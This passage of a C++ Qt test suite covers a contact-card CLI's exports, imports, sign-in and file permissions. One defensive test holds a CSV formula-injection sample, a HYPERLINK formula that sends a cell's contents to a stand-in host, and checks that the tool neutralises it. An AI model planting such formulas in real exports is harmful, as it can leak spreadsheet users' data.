// vitacard-cli as the user runs it: the built program on a program folder of the test's own.
#include "cli_test_helpers.h"
#include "support/test_program.h"

#include "data/connection.h"
#include "data/database.h"
#include "data/folder_lock.h"
#include "data/settings.h"

#include <QDir>
#include <QElapsedTimer>
#include <QFile>
#include <QFileInfo>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QRegularExpression>
#include <QStringEncoder>
#include <QTemporaryDir>
#include <QTest>
#include <QThread>

#include <atomic>
#include <cerrno>
#include <fcntl.h>
#include <poll.h>
#include <sys/stat.h>
#include <thread>
#include <unistd.h>

namespace {

// Most tests sign in as this account. Some expected texts spell the name out, such as "cards as
// ann's" and the "ann" rows of the sign-in table, so changing it here alone breaks them.
const QString User = QStringLiteral("ann");
// The sign-in table types this value out as "pw1" too, and its test searches the error output for
// that same text to see that a password is not echoed.
const QString UserPassword = QStringLiteral("pw1");

// Values that every format must carry unchanged.
const QStringList AwkwardValues = {
    QStringLiteral("Smith, John"),
    QStringLiteral("a;b;;c;"),
    QStringLiteral("say \"hi\" \"\""),
    QStringLiteral("line one\r\nline two\r\n"),
    QStringLiteral("lf\nonly\n\n"),
    QStringLiteral("lone\rcarriage return"),
    QStringLiteral("tab\there\t"),
    QStringLiteral("emoji \U0001F600\U0001F44D\U0001F3FD and \u00E9\u4E2D"),
    QStringLiteral("\uFEFFbyte order mark first"),
    QStringLiteral("in the \uFEFF middle"),
    QString(),
    QStringLiteral(" "),
    QStringLiteral("back\\slash \\n \\, \\;"),
    QStringLiteral("BEGIN:VCARD"),
    QStringLiteral("=3D=0D=0A quoted=\r\n"),
    QStringLiteral("name:colon,comma;semicolon"),
    QStringLiteral("Male"),
    QStringLiteral("Female"),
    QStringLiteral("M"),
    QString(180, QChar(0x00E4)) + QStringLiteral("\U0001F600 folded over several lines at 75 octets"),
};

// One card per awkward value (in every field), and cards mixing Null, the empty text and the usual sexes.
std::vector<Row> awkwardCards()
{
    // The 20 awkward values give 20 cards and the four rows after them bring the total to 24.
    // Tests compare counts with size() instead of a literal, so a new value needs no other change.
    // Row(7, ...) takes parentheses on purpose: it makes seven columns holding the same value, the
    // six identity fields and then who.
    std::vector<Row> rows;
    for (const QString& value : AwkwardValues)
        rows.push_back(Row(7, Value(value)));
    // With just a name set, this card shows whether Null survives in the other columns.
    // Value(QString()) in the next row is something else: a present value that is the empty text.
    rows.push_back({Value(QStringLiteral("Ann Null")), Null, Null, Null, Null, Null, Null});
    // Null and the empty text alternate here, starting with a Null name, so a format that merged
    // the two would change this card in one half of its columns or the other.
    rows.push_back({Null, Value(QString()), Null, Value(QString()), Null, Value(QString()), Null});
    rows.push_back({Value(QStringLiteral("Bo")), Value(QStringLiteral("41")), Value(QStringLiteral("1 Road")),
                    Value(QStringLiteral("555")), Value(QStringLiteral("bo@example.org")),
                    Value(QStringLiteral("Male")), Value(QStringLiteral("someone else"))});
    // The argument refers to an element of the vector itself, which push_back allows even when it
    // has to reallocate.
    rows.push_back(rows.back()); // two identical cards stay two
    return rows;
}

// Null becomes a FieldText without a value, and the empty text becomes one holding "". Comparisons
// further down depend on these two staying different.
FieldText utf8(const Value& value)
{
    return value ? FieldText(value->toStdString()) : FieldText();
}

// The rows go straight into the table, not through an import, so a test of export, check or backup
// does not depend on the import working. The who column is stored as given and need not name an
// account: one awkward card says "someone else".
void fillFolder(const TestProgram& program, const std::vector<Row>& rows)
{
    program.addAccount(User, UserPassword);
    for (const Row& row : rows)
        program.insertRow(QStringLiteral("vitacard"), row);
}

// The newline ends the line that --password-from-stdin reads. Pass this as the standard input
// wherever signIn() is among the arguments, or the run ends with the "No password" refusal.
QByteArray password()
{
    return UserPassword.toUtf8() + '\n';
}

// These go after a command's own arguments. They carry the account's name but not its password,
// which has to come from password() on the standard input.
QStringList signIn()
{
    return {QStringLiteral("--user"), User, QStringLiteral("--password-from-stdin")};
}

// Quotes go round a value but not round Null, so a card whose text is the word Null prints as
// "Null" in quotes and cannot be taken for a missing value in a failure message.
QString show(const FieldText& field)
{
    return field ? QStringLiteral("\"%1\"").arg(QString::fromStdString(*field)) : QStringLiteral("Null");
}

// The six fields of each card equal, byte for byte, and every card's adding account `who` (or, without
// one, the expected card's own).
void compareCards(const std::vector<Card>& actual, const std::vector<Row>& expected,
                  const std::optional<QString>& who = std::nullopt)
{
    // The size check comes first because the loop indexes expected by actual's positions. Cards
    // are compared position by position, so a caller whose cards arrive in another order must sort
    // both lists beforehand. A failing QCOMPARE or QFAIL returns from this helper alone: the test
    // is marked as failed, but its caller runs on.
    QCOMPARE(actual.size(), expected.size());
    for (std::size_t i = 0; i < actual.size(); ++i) {
        for (int f = 0; f < CardField::IdentityCount; ++f) {
            const FieldText want = utf8(expected[i][f]);
            if (actual[i].fields[f] != want)
                QFAIL(qPrintable(QStringLiteral("card %1, field %2: %3 instead of %4")
                                     .arg(i)
                                     .arg(CardField::Columns[f])
                                     .arg(show(actual[i].fields[f]), show(want))));
        }
        // Column 6 of a Row is who, after the six identity fields at 0 to 5. An import replaces it
        // with the account signed in, so those callers pass that name; a backup keeps it, so that
        // caller passes none.
        QCOMPARE(show(actual[i].fields[CardField::Who]), show(utf8(who ? Value(*who) : expected[i][6])));
    }
}

// Qt reports the owner's rights and the current user's rights as separate flags. A file of mode
// 0600 that belongs to the user running the test therefore reads back as these four together, and
// comparing with the two owner flags alone would fail.
QFile::Permissions ownerOnly()
{
    return QFile::ReadOwner | QFile::WriteOwner | QFile::ReadUser | QFile::WriteUser;
}

} // namespace

// Qt Test runs the private slots in the order of their declaration. A slot ending in _data fills a
// table, and the slot of the same name without that ending runs once for each row of it. Tests
// that need a program folder make a TestProgram of their own, so no test relies on what an earlier
// one left behind.
class TestCli : public QObject
{
    Q_OBJECT

private slots:
    void helpAndUsage_data();
    void helpAndUsage();
    void checkReportsTheDatabase();
    void checkRefusesWhatCannotBeOpened_data();
    void checkRefusesWhatCannotBeOpened();
    void signInAsTheSignInWindowDoes_data();
    void signInAsTheSignInWindowDoes();
    void roundTripKeepsEveryField_data();
    void roundTripKeepsEveryField();
    void vdirExportAgainFollowsTheCards();
    void spreadsheetSafeCsvDisarmsFormulas();
    void realReadersReadTheExport();
    void exportFileIsPrivateAndWhole();
    void importsWhatAddressBooksWrite_data();
    void importsWhatAddressBooksWrite();
    void importSkipsStoredCardsAndDryRunAddsNothing();
    void badInputAddsNothing_data();
    void badInputAddsNothing();
    void importAddsCardsWhileTheFileIsRead_data();
    void importAddsCardsWhileTheFileIsRead();
    void fileBadFarOnAddsNothing_data();
    void fileBadFarOnAddsNothing();
    void importSaysWhyTheFileCannotBeRead_data();
    void importSaysWhyTheFileCannotBeRead();
    void importWaitsForTheRunningProgram();
    void noProgressBarWithoutATerminal_data();
    void noProgressBarWithoutATerminal();
    void progressBarOnATerminal();
    void backupIsEncryptedCheckedAndPrivate();
    void backupRefusesToOverwrite();
    void rekeyChangesDatabaseAndSetting();
    void rekeyTakesTheKeyFromStdin();
    void rekeyRefusesWhileTheProgramRuns();
};

// The rows fix the meaning of the exit codes: 0 for help and version, 2 for a command line that is
// wrong in itself, and 1 for a sound command that fails, as with the folder that does not exist.
void TestCli::helpAndUsage_data()
{
    QTest::addColumn<QStringList>("arguments");
    QTest::addColumn<int>("code");
    QTest::addColumn<QString>("says");
    QTest::newRow("--help") << QStringList{"--help"} << 0 << "check";
    // The usage text must name the command it was asked about: the row "check" runs check --help
    // and looks for "vitacard-cli check".
    for (const char* command : {"check", "export", "import", "backup", "restore", "rekey", "copy"})
        QTest::newRow(command) << QStringList{command, "--help"} << 0
                               << QString("vitacard-cli %1").arg(command);
    QTest::newRow("--version") << QStringList{"--version"} << 0 << "vitacard-cli 1.00";
    QTest::newRow("help") << QStringList{"help"} << 0 << "Exit codes:";
    QTest::newRow("help import") << QStringList{"help", "import"} << 0 << "vitacard-cli import";
    QTest::newRow("help, unknown command") << QStringList{"help", "dump"} << 2 << "help takes one command";
    QTest::newRow("no command") << QStringList{} << 2 << "name a command";
    QTest::newRow("unknown command") << QStringList{"dump"} << 2 << "no command \"dump\"";
    QTest::newRow("unknown option") << QStringList{"check", "--frobnicate"} << 2 << "frobnicate";
    QTest::newRow("export without format") << QStringList{"export"} << 2 << "--format";
    QTest::newRow("export, unknown format") << QStringList{"export", "--format", "xml"} << 2 << "xml";
    QTest::newRow("import without file") << QStringList{"import", "--format", "csv"} << 2 << "file";
    QTest::newRow("backup without dest") << QStringList{"backup"} << 2 << "backup <dest>";
    // Every command refuses an argument it does not take, before it opens anything.
    QTest::newRow("check, extra argument")
        << QStringList{"check", "extra"} << 2 << "\"extra\" is one too many";
    QTest::newRow("rekey, extra argument")
        << QStringList{"rekey", "extra"} << 2 << "\"extra\" is one too many";
    QTest::newRow("import, two files")
        << QStringList{"import", "--format", "csv", "a", "b"} << 2 << "\"b\" is one too many";
    QTest::newRow("backup, two files") << QStringList{"backup", "a", "b"} << 2 << "\"b\" is one too many";
    QTest::newRow("no such folder") << QStringList{"check", "--folder", "/nonexistent/vitacard"} << 1
                                    << "does not exist";
}

// No program folder is made: the one row that needs a path brings its own --folder. Text asked for
// is expected on stdout and a complaint on stderr, so the code decides which stream is searched,
// while a failure prints both.
void TestCli::helpAndUsage()
{
    QFETCH(QStringList, arguments);
    QFETCH(int, code);
    QFETCH(QString, says);
    const CliResult result = RunCli({}, arguments);
    QCOMPARE(result.code, code);
    QVERIFY2((code == 0 ? result.out : result.err).contains(says.toUtf8()), result.out + result.err);
}

// The database holds the 24 awkward cards and two accounts, fillFolder's own and bob. No sign-in
// is passed, so check has to work with the folder's settings alone.
void TestCli::checkReportsTheDatabase()
{
    TestProgram program;
    fillFolder(program, awkwardCards());
    program.addAccount(QStringLiteral("bob"), QStringLiteral("x"));
    const CliResult result = RunCli(program.folder(), {QStringLiteral("check")});
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(result.out.contains("Integrity: ok"), result.out);
    // The spaces belong to the expected text, as the report lines its values up at column 11:
    // "Cards:" has 6 characters and 5 spaces, "Accounts:" 9 and 2, "Integrity:" 10 and 1.
    QVERIFY2(result.out.contains(QByteArray("Cards:     ") + QByteArray::number(awkwardCards().size())),
             result.out);
    QVERIFY2(result.out.contains("Accounts:  2"), result.out);
    QVERIFY2(result.out.contains("SQLCipher 3.4.1, AES-256-CBC, cipher_page_size 4096, kdf_iter 256000"),
             result.out);
    // The report describes the encryption in detail, so this makes sure that the key itself is not
    // printed along with it.
    QVERIFY(!result.out.contains(TestProgram::Password.toUtf8()));
}

// The damage word picks a branch in the test below. Its last branch has no condition of its own,
// so a new word added here without a branch there would run as "empty".
void TestCli::checkRefusesWhatCannotBeOpened_data()
{
    QTest::addColumn<QString>("damage");
    QTest::addColumn<QString>("says");
    QTest::addColumn<QString>("nextStep");
    QTest::newRow("wrong key") << "key"
                               << "password setting is wrong"
                               << "Check that vitacard.ini holds the key";
    // SQLCipher gives the same error for a wrong key and for a file that is no database at all, so
    // the message expected here has to name both causes.
    QTest::newRow("not a database") << "garbage"
                                    << "password setting is wrong or the file is damaged"
                                    << "vitacard-cli restore <backup>";
    QTest::newRow("missing") << "missing"
                             << "does not exist"
                             << "Start Vitacard once in this folder to create it";
    QTest::newRow("empty") << "empty"
                           << "empty"
                           << "vitacard-cli restore <backup>";
}

void TestCli::checkRefusesWhatCannotBeOpened()
{
    QFETCH(QString, damage);
    QFETCH(QString, says);
    QFETCH(QString, nextStep);
    TestProgram program;
    // Each branch spoils one thing in a folder that is otherwise good. The garbage is 8192 bytes,
    // two pages of the 4096 that check reports, so the file is not refused for being empty.
    // "missing" removes the database file, while the last branch leaves it in place with no bytes:
    // these two have to give different messages.
    if (damage == "key")
        WriteAll(program.filePath(SettingsFileName), "[database]\npassword=not the key\n");
    else if (damage == "garbage")
        WriteAll(program.databasePath(), QByteArray(8192, '\x5a'));
    else if (damage == "missing")
        QFile::remove(program.databasePath());
    else
        WriteAll(program.databasePath(), {});
    const CliResult result = RunCli(program.folder(), {QStringLiteral("check")});
    QCOMPARE(result.code, 1);
    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
    // Every refusal says what to do next.
    QVERIFY2(result.err.contains(nextStep.toUtf8()), result.err);
}

// The account's name has to match exactly: another letter case or a space at the end makes it an
// unknown account, not a wrong password.
void TestCli::signInAsTheSignInWindowDoes_data()
{
    QTest::addColumn<QString>("user");
    QTest::addColumn<QByteArray>("typed");
    QTest::addColumn<int>("code");
    QTest::addColumn<QString>("says");
    QTest::newRow("right") << "ann" << QByteArray("pw1\n") << 0 << "";
    QTest::newRow("wrong password") << "ann" << QByteArray("pw2\n") << 1 << "password is not correct";
    QTest::newRow("other letter case") << "Ann" << QByteArray("pw1\n") << 1 << "no account named";
    QTest::newRow("trailing space") << "ann " << QByteArray("pw1\n") << 1 << "no account named";
    QTest::newRow("unknown") << "zoe" << QByteArray("pw1\n") << 1 << "no account named";
    // The account "nil" is stored with a Null password. The lone newline sends an empty password,
    // which must not pass as equal to Null.
    QTest::newRow("Null password") << "nil" << QByteArray("\n") << 1 << "password is not correct";
    // Here the standard input ends before any line, which is different from an empty line: the
    // message says that no password came, not that it was wrong.
    QTest::newRow("no password") << "ann" << QByteArray() << 1 << "No password";
}

// An export to stdout shows whether the sign-in held, since it prints data only after a good one.
// The folder has no cards, which is enough because the CSV header is written all the same.
void TestCli::signInAsTheSignInWindowDoes()
{
    QFETCH(QString, user);
    QFETCH(QByteArray, typed);
    QFETCH(int, code);
    QFETCH(QString, says);
    TestProgram program;
    fillFolder(program, {});
    program.addAccount(QStringLiteral("nil"), Null);
    const CliResult result =
        RunCli(program.folder(),
               {QStringLiteral("export"), QStringLiteral("--format"), QStringLiteral("csv"),
                QStringLiteral("--user"), user, QStringLiteral("--password-from-stdin")},
               typed);
    QCOMPARE(result.code, code);
    // The row "right" has an empty text, which contains() finds in any output, so that row is
    // judged by its code and its stdout.
    QVERIFY2(result.err.contains(says.toUtf8()), result.err);
    // Both sides are yes-or-no values: with code 0 the output must hold something, and with
    // another code it must be empty, so that a refused sign-in gives out no data.
    QCOMPARE(result.out.isEmpty(), code != 0);
    QVERIFY(!result.err.contains("pw1"));
}

void TestCli::roundTripKeepsEveryField_data()
{
    QTest::addColumn<QString>("format");
    QTest::newRow("vcard") << "vcard";
    QTest::newRow("csv") << "csv";
    QTest::newRow("vdir") << "vdir";
}

// Cards go from one folder into a file and from there into a second folder, where they are
// compared with the rows they started from. For the formats that carry UIDs, the second folder is
// then exported too, to see that the UIDs stay the same.
void TestCli::roundTripKeepsEveryField()
{
    QFETCH(QString, format);
    const std::vector<Row> rows = awkwardCards();
    TestProgram from;
    fillFolder(from, rows);
    const QString file = from.filePath(QStringLiteral("cards.") + format);
    // A vdir names its target folder as a plain argument, while the single-file formats take
    // theirs with --output.
    const auto exportTo = [&](const TestProgram& program, const QString& path) {
        return RunCli(program.folder(),
                      (format == "vdir" ? QStringList{"export", "--format", format, path}
                                        : QStringList{"export", "--format", format, "--output", path}) +
                          signIn(),
                      password());
    };
    CliResult result = exportTo(from, file);
    QVERIFY2(result.code == 0, result.err);

    // The receiving folder has the account but no cards, so nothing can be skipped as already
    // stored and the import must report all 24 as added, both of the identical cards included.
    TestProgram to;
    to.addAccount(User, UserPassword);
    result = RunCli(to.folder(), QStringList{"import", "--format", format, file} + signIn(), password());
    QVERIFY2(result.code == 0, result.err);
    QVERIFY2(result.out.contains(QByteArray("Added ") + QByteArray::number(rows.size())), result.out);
    // A file written by this program must need no notes. "Left out" would mean that the reader did
    // not know one of the properties, and "sex values" that it changed a sex such as "Smith, John"
    // instead of keeping it as it stood.
    QVERIFY2(!result.out.contains("Left out") && !result.out.contains("sex values"), result.out);
    std::vector<Row> expected = rows;
    std::vector<Card> stored = StoredCards(to.folder());
    if (format == "vdir") { // a folder's cards come in the order of their file names
        using Key = std::array<FieldText, CardField::IdentityCount>;
        // Both lists are sorted by the six identity fields, each optional and compared as UTF-8
        // bytes. An optional without a value sorts before one with the empty text, so Null and ""
        // get a fixed order. Who is no part of the key: it differs between the two lists, and
        // cards with equal keys can swap places without changing the comparison.
        const auto keyOfRow = [](const Row& row) {
            Key key;
            for (int f = 0; f < CardField::IdentityCount; ++f)
                key[f] = utf8(row[f]);
            return key;
        };
        const auto keyOfCard = [](const Card& card) {
            Key key;
            std::copy_n(card.fields.begin(), CardField::IdentityCount, key.begin());
            return key;
        };
        std::sort(expected.begin(), expected.end(),
                  [&](const Row& a, const Row& b) { return keyOfRow(a) < keyOfRow(b); });
        std::sort(stored.begin(), stored.end(),
                  [&](const Card& a, const Card& b) { return keyOfCard(a) < keyOfCard(b); });
    }
    // The imported cards belong to the account that ran the import, whatever who the file gave, so
    // User is expected even for the card of "someone else".
    compareCards(stored, expected, User);

    // The same cards have the same UIDs in an export of the imported copy, whoever added them.
    if (format != "csv") {
        // CSV is left out of this part because its columns hold no UID. In the second export all
        // cards belong to ann, while the first had many values of who, so equal UIDs show that who
        // does not enter into them.
        const QString again = to.filePath(QStringLiteral("again.") + format);
        result = exportTo(to, again);
        QVERIFY2(result.code == 0, result.err);
        if (format == "vdir") {
            // A vdir keeps one file per card, so equal lists of file names stand for equal UIDs.
            // The count in the next line shows that the two identical cards got a file each and
            // did not overwrite one another.
            QCOMPARE(QDir(again).entryList(QDir::Files), QDir(file).entryList(QDir::Files));
            QCOMPARE(QDir(file).entryList(QDir::Files).size(), qsizetype(rows.size()));
        } else {
            // Taking whole lines is enough: "UID:" with "urn:uuid:" and the 36 characters of the
            // UUID makes 49 octets, below the fold at 75. Text inside a value cannot pass for such
            // a line, because a folded line goes on with a space and a line break in a value is
            // written as an escape.
            const auto uids = [](const QByteArray& text) {
                QList<QByteArray> lines;
                for (const QByteArray& line : text.split('\n'))
                    if (line.startsWith("UID:"))
                        lines << line;
                return lines;
            };
            QCOMPARE(uids(ReadAll(again)), uids(ReadAll(file)));
            QCOMPARE(uids(ReadAll(file)).size(), qsizetype(rows.size()));
        }
    }
}

// A vdir export again into the same folder: the files of deleted cards leave it (so that a sync deletes
// them on the server too); files that this program did not write stay; a folder made is the user's alone.
void TestCli::vdirExportAgainFollowsTheCards()
{
    // The same folder is exported into twice, with one card deleted and one foreign file added in
    // between. A second folder, made by the test beforehand, is used for the check of the mode
    // alone.
    TestProgram program;
    fillFolder(program, {{Value(QStringLiteral("Ann")), Null, Null, Null, Null, Null, Null},
                         {Value(QStringLiteral("Bo")), Null, Null, Null, Null, Null, Null}});
    const QString dir = program.filePath(QStringLiteral("vdir"));
    const QStringList exportDir = QStringList{"export", "--format", "vdir", dir} + signIn();
    CliResult result = RunCli(program.folder(), exportDir, password());
    QVERIFY2(result.code == 0, result.err);
    const QFile::Permissions others = QFile::ReadGroup | QFile::WriteGroup | QFile::ExeGroup |
                                      QFile::ReadOther | QFile::WriteOther | QFile::ExeOther;
    // The mask holds the six rights of the group and of others. None may be set on a folder that
    // the export itself made.
    QCOMPARE(QFile::permissions(dir) & others, QFile::Permissions());
    // A folder of the user's keeps its mode.
    const QString existing = program.filePath(QStringLiteral("existing"));
    QVERIFY(QDir().mkpath(existing));
    // The mode is read before the export and not assumed, since a new folder's mode depends on the
    // umask of whoever runs the test.
    const QFile::Permissions mode = QFile::permissions(existing);
    result =
        RunCli(program.folder(), QStringList{"export", "--format", "vdir", existing} + signIn(), password());
    QVERIFY2(result.code == 0, result.err);
    QCOMPARE(QFile::permissions(existing), mode);
    QCOMPARE(QDir(dir).entryList(QDir::Files).size(), 2);
    // This file is a valid vCard, and even its ending fits, so the next export has to recognise
    // its own files by more than ".vcf".
    WriteAll(dir + QStringLiteral("/from-my-phone.vcf"),
             "BEGIN:VCARD\r\nVERSION:4.0\r\nFN:Cy\r\nEND:VCARD\r\n");
    program.execute(QStringLiteral("DELETE FROM vitacard WHERE Name = 'Bo'"));
    result = RunCli(program.folder(), exportDir, password());
    QVERIFY2(result.code == 0, result.err);
    const QStringList files = QDir(dir).entryList(QDir::Files);
    // Two are left: Ann's file and the one from the phone. Three would mean that Bo's file stayed,
    // and one that the foreign file was deleted.
    QCOMPARE(files.size(), 2);
    QVERIFY2(files.contains(QStringLiteral("from-my-phone.vcf")), qPrintable(files.join(' ')));
    // The export's files are named with a UUID, so they start with eight hex digits and a hyphen.
    // The phone's file has hyphens too and passes the first filter, but "from-my-" is not hex, so
    // the second one drops it and first() is Ann's card.
    QVERIFY(ReadAll(dir + '/' +
                    files.filter(QStringLiteral("-"))
                        .filter(QRegularExpression(QStringLiteral("^[0-9a-f]{8}-")))
                        .first())
                .contains("FN:Ann\r\n"));
}

// With --spreadsheet-safe, a value a spreadsheet would run as a formula is text; without, as it stands.
void TestCli::spreadsheetSafeCsvDisarmsFormulas()
{
    // The first five values start with =, -, @, + and a tab, one for each kind of start that must
    // be disarmed. "007" and "ann" are there to show that other values stay as they are.
    TestProgram program;
    fillFolder(program, {{Value(QStringLiteral("=HYPERLINK(\"http://x.example/?\"&B2,\"a\")")),
                          Value(QStringLiteral("-1+2")), Value(QStringLiteral("@SUM(A1)")),
                          Value(QStringLiteral("+1 555")), Value(QStringLiteral("\tx")),
                          Value(QStringLiteral("007")), Value(QStringLiteral("ann"))}});
    const QString file = program.filePath(QStringLiteral("cards.csv"));
    CliResult result =
        RunCli(program.folder(),
               QStringList{"export", "--format", "csv", "--spreadsheet-safe", "--output", file} + signIn(),
               password());
    QVERIFY2(result.code == 0, result.err);
    // An apostrophe goes before each of the five risky values, so -1+2 becomes '-1+2. The first
    // value also holds commas and quotes, so it is quoted as usual after that: the apostrophe
    // stands inside the outer quotes and the inner quotes are doubled.
    QCOMPARE(ReadAll(file),
             QByteArray("name,age,address,phone,email,sex,who\r\n"
                        "\"'=HYPERLINK(\"\"http://x.example/?\"\"&B2,\"\"a\"\")\",'-1+2,'@SUM(A1),"
                        "'+1 555,'\tx,007,ann\r\n"));
    // The option belongs to CSV. Together with vcard it is a wrong command line, hence code 2, and
    // not an option quietly ignored.
    result = RunCli(program.folder(),
                    QStringList{"export", "--format", "vcard", "--spreadsheet-safe"} + signIn(), password());
    QCOMPARE(result.code, 2);
}

void TestCli::realReadersReadTheExport()
{
    // Round trips through this program's own reader would not notice a mistake that its writer and
    // reader share. Here readers written by others take the files, and a Python script compares
    // what they read with the expected cards.
    const std::vector<Row> rows = awkwardCards();
    TestProgram program;
    fillFolder(program, rows);
    QJsonArray expected;
    for (const Row& row : rows) {
        // Null becomes JSON's null and the empty text becomes "", so the script can still tell the
        // two apart.
        QJsonArray card;
        for (const Value& value : row)
            card.append(value ? QJsonValue(*value) : QJsonValue());
        expected.append(card);
    }
    const QString json = program.filePath(QStringLiteral("expected.json"));
    WriteAll(json, QJsonDocument(expected).toJson());
    QStringList files;
    // The order matters: the script receives files[0] as the vCard file and files[1] as the CSV
    // file.
    for (const QString& format : {QStringLiteral("vcard"), QStringLiteral("csv")}) {
        files << program.filePath(QStringLiteral("cards.") + format);
        const CliResult result = RunCli(
            program.folder(), QStringList{"export", "--format", format, "--output", files.last()} + signIn(),
            password());
        QVERIFY2(result.code == 0, result.err);
    }
    // Debian's python3-vobject and Python's csv module (scripts/setup installs them).
    QProcess python;
    // The script is found through the environment variable VITACARD_CLI_FIXTURES, which must name
    // the fixtures folder when this test runs.
    python.start(
        QStringLiteral("/usr/bin/python3"),
        {QDir(qEnvironmentVariable("VITACARD_CLI_FIXTURES")).filePath(QStringLiteral("read_export.py")), json,
         files[0], files[1]});
    QVERIFY2(python.waitForFinished(60000), "python3 does not run: scripts/setup installs python3-vobject");
    // The exit code means something only after a normal exit, so the exit status is checked first.
    // Whatever the script printed becomes the failure message.
    QVERIFY2(python.exitStatus() == QProcess::NormalExit && python.exitCode() == 0,
             python.readAllStandardOutput() + python.readAllStandardError());
}

void TestCli::exportFileIsPrivateAndWhole()
{
    TestProgram program;
    fillFolder(program, awkwardCards());
    const QString file = program.filePath(QStringLiteral("cards.vcf"));
    WriteAll(file, "an older export\n");
    // The older file is made readable by the group and by others on purpose. If the export wrote
    // into it and kept its mode, the check for owner-only rights below would fail.
    QFile::setPermissions(file, QFile::ReadOwner | QFile::WriteOwner | QFile::ReadOther | QFile::ReadGroup);
    CliResult result =
        RunCli(program.folder(), QStringList{"export", "--format", "vcard", "--output", file} + signIn(),
               password());
    QVERIFY2(result.code == 0, result.err);
    // The data in the file: the result line on stdout, and nothing on stderr.
    QCOMPARE(result.out, QByteArray("Exported ") + QByteArray::number(qsizetype(awkwardCards().size())) +
                             " cards to " + QFile::encodeName(QDir::toNativeSeparators(file)) + ".\n");
    QCOMPARE(result.err, QByteArray());
    QCOMPARE(QFile::permissions(file), ownerOnly());
    const QByteArray vcard = ReadAll(file);
    QVERIFY(vcard.startsWith("BEGIN:VCARD\r\nVERSION:4.0\r\n"));
    for (const QByteArray& line : vcard.split('\n'))
        QVERIFY2(line.size() <= 76, line); // 75 octets and the CR
    // The first card has no line end before it, so 23 matches and the 1 added make 24 cards. The
    // card whose fields are the text BEGIN:VCARD adds none, as there a property name comes before
    // it on the line.
    QCOMPARE(vcard.count("\nBEGIN:VCARD\r\n") + 1, qsizetype(awkwardCards().size()));

    // A refused export leaves the older file as it was.
    result = RunCli(
        program.folder(),
        QStringList{"export", "--format", "csv", "--output", file, "--user", User, "--password-from-stdin"},
        "wrong\n");
    // The wrong password stands for any failure before the data is written. Since --output names
    // the file of the first export, its bytes must still be the earlier vCard and not an empty or
    // half-written CSV.
    QCOMPARE(result.code, 1);
    QCOMPARE(ReadAll(file), vcard);
}

// Each row pairs a fixture file with the cards it must give, in the order of the file, and with
// sentences that the result must contain. An empty list of sentences checks nothing about the
// notes.
void TestCli::importsWhatAddressBooksWrite_data()
{
    QTest::addColumn<QString>("fixture");
    QTest::addColumn<QStringList>("options");
    QTest::addColumn<QList<QStringList>>("cards"); // name, age, address, phone, email, sex
    QTest::addColumn<QStringList>("says");         // in the result
    // What the file does not have is stored as the empty text, as the add window would store it.
    const QString N;
    // The expected address shows how the parts are joined: street lines and the country stand on
    // lines of their own, while town, region and postal code share one line with spaces between
    // them.
    QTest::newRow("RFC 6350 example (4.0)")
        << "rfc6350-example.vcf" << QStringList()
        << QList<QStringList>{{"Simon Perreault", N, "Suite D2-630\n2875 Laurier\nQuebec QC G1V 2M2\nCanada",
                               "+1-418-656-9254;ext=102", "simon.perreault@viagenie.ca", "Male"}}
        << QStringList{"1 card had more than one phone: the preferred one was kept.",
                       "Left out, as a card here has no field for them: ANNIVERSARY (1 card), BDAY (1 card)"};
    QTest::newRow("RFC 2426 examples (3.0)")
        << "rfc2426-examples.vcf" << QStringList()
        << QList<QStringList>{{"Frank Dawson", N, "6544 Battleford Drive\nRaleigh NC 27613-3502\nU.S.A.",
                               "+1-919-676-9515", "Frank_Dawson@Lotus.com", N},
                              {"Tim Howes", N, "501 E. Middlefield Rd.\nMountain View CA  94043\nU.S.A.",
                               "+1-415-937-3419", "howes@netscape.com", N}}
        << QStringList();
    // The CR LF inside the street comes from the value and stays as it was, while the breaks that
    // the reader puts between the parts of an address are a single LF. Both kinds stand in one
    // expected text.
    QTest::newRow("2.1, quoted-printable")
        << "version21-quoted-printable.vcf" << QStringList()
        << QList<QStringList>{{"J\u00fcrgen M\u00fcller", N,
                               "Hauptstra\u00dfe 1\r\nHinterhaus\nBerlin 10115\nGermany", "+49 30 7654321",
                               "juergen@example.de", N},
                              {"Jos\u00e9 Ca\u00f1ete", N, N, "555-0100", N, N}}
        << QStringList();
    QTest::newRow("Apple Contacts (3.0, LF, groups, photo)")
        << "apple-contacts-lf.vcf" << QStringList()
        << QList<QStringList>{{"Johnny Appleseed", N, "1 Infinite Loop\nBuilding 2\nCupertino CA 95014\nUSA",
                               "(555) 555-1212", "johnny@work.example", N}}
        << QStringList();
    // The second card has no name of a person, so the organization's name serves as its name and
    // the result says so. The notes count over the whole file, not card by card.
    QTest::newRow("KContacts (4.0, folded inside characters, quoted TYPE lists, a company)")
        << "kcontacts-4.0.vcf" << QStringList()
        << QList<QStringList>{{"Zo\u00eb \U0001F600 \u00c5ngstr\u00f6m-\u00d8ster with a name long enough to "
                               "be folded \U0001F44D\U0001F3FD twice over, at 75 octets",
                               N, N, "+46 70 765 4321", "zoe@example.org", N},
                              {"Acme, Inc.", N, "1 Main St.\nSpringfield", "+1 555 0100", N, N}}
        << QStringList{"1 card had more than one phone", "1 card had more than one e-mail address",
                       "1 card had no name but an organization's",
                       "1 sex value was neither male nor female and was stored as the empty text",
                       "BDAY (1 card), NOTE (1 card)"};
    QTest::newRow("Google Contacts CSV")
        << "google-contacts.csv" << QStringList()
        << QList<QStringList>{{"Jos\u00e9 Garc\u00eda", N, "Calle Mayor 1\n28013 Madrid\nSpain",
                               "+34 600 111 222", "jose@example.es", N},
                              {"Dr. Ann Lee", N, N, "555-0101", "ann@acme.example", N},
                              {"\u674e \u5c0f\u9f99", N, N, "+86 10 1234 5678", N, N}}
        << QStringList{
               "1 card had more than one phone", "1 card had more than one e-mail address",
               "Left out, as a card here has no field for them: Birthday (1 card), Nickname (1 card), "
               "Organization Name (1 card)."};
    QTest::newRow("Thunderbird CSV")
        << "thunderbird.csv" << QStringList()
        << QList<QStringList>{{"J\u00fcrgen M\u00fcller", N, "Hauptstra\u00dfe 1\nBerlin 10115\nGermany",
                               "+49 170 5555", "juergen@example.de", N},
                              {"Mei Chen", N, N, "02-2345-6789", "mei@example.tw", N}}
        << QStringList{"1 card had more than one phone", "Birth Year (1 card)", "Notes (1 card)"};
    // The options name the character set but not the separator, so the import has to find out by
    // itself that this file uses semicolons.
    QTest::newRow("Outlook CSV, windows-1252, semicolons")
        << "outlook-windows-1252-semicolons.csv" << QStringList{"--encoding", "windows-1252"}
